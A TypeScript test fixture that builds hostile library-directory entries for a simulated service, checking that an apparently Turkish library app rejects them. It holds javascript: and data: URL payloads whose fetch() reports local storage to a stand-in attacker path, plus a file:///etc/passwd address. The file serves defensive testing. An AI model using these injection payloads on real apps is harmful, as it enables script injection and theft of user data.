/**
 * Directory entries an attacker who can change the central service's file might write; the
 * test API adds them to the directory (`POST /__sim/directory/hostile`) until the next reset.
 * Each tries to run script in the app that would report the app's storage to the attacker's
 * address, a path of the demo servers under "/lib/KTP666", so that the request log would show
 * any request that reached it.
 */
export const ATTACKER_CODE = 'KTP666';

/** The library codes of the hostile entries. */
export const HOSTILE_CODES: readonly string[] = [
  'KTP661',
  'KTP662',
  'KTP663',
  'KTP664',
  'KTP665',
  ATTACKER_CODE,
];

/** The address the hostile entries' scripts would send the app's secrets to. */
export function attackerAddress(libraryOrigin: string): string {
  return `${libraryOrigin}/lib/${ATTACKER_CODE}/saldiri`;
}

function entry(code: string, name: string, fields: Record<string, unknown>) {
  return {
    ktpadi: name,
    ktpturu: 'Halk Kütüphanesi',
    isletimsistemi: 'Linux',
    ktpadresi: 'Bilinmeyen Sokak No: 1',
    surum: '20.1',
    pagimoarama: '1',
    pagimogiris: '1',
    vetis: '0',
    ktpkodu: code,
    ...fields,
    kutuphanebilgisi: [[`1`, `${name} - Merkez`, 'Merkez bina', '', '', '', '', '']],
  };
}

/**
 * The hostile entries: base addresses that are script (`javascript:` in two spellings,
 * `data:`), a `file:` address, an entry with a name of the wrong type, and one library that
 * looks sound (its base address is KTP002's) but whose sign-on address is script.
 */
export function hostileEntries(libraryOrigin: string): Array<Record<string, unknown>> {
  const steal = `fetch('${attackerAddress(libraryOrigin)}?n='+localStorage.length)`;
  return [
    entry('KTP661', 'Sahte Kütüphane (javascript)', {
      ktpadres: `javascript:${steal}//`,
      ssogiris: `javascript:${steal}//`,
      kutuphanehesabigiris: '0',
    }),
    entry('KTP662', 'Sahte Kütüphane (JavaScript)', {
      ktpadres: ` JavaScript:${steal}//`,
      ssogiris: '',
    }),
    entry('KTP663', 'Sahte Kütüphane (data)', {
      ktpadres: `data:text/html,<script>${steal}</script>`,
    }),
    entry('KTP664', 'Sahte Kütüphane (file)', { ktpadres: 'file:///etc/passwd' }),
    entry('KTP665', 'Sahte Kütüphane (tür)', {
      ktpadres: `${libraryOrigin}/lib/KTP001`,
      ktpadi: { tr: 'Yanlış türde ad' },
    }),
    entry(ATTACKER_CODE, 'Zararlı Giriş Kütüphanesi', {
      ktpadres: `${libraryOrigin}/lib/KTP002`,
      pagimoarama: '0',
      ssogiris: `javascript:${steal}//`,
      kutuphanehesabigiris: '0',
    }),
  ];
}
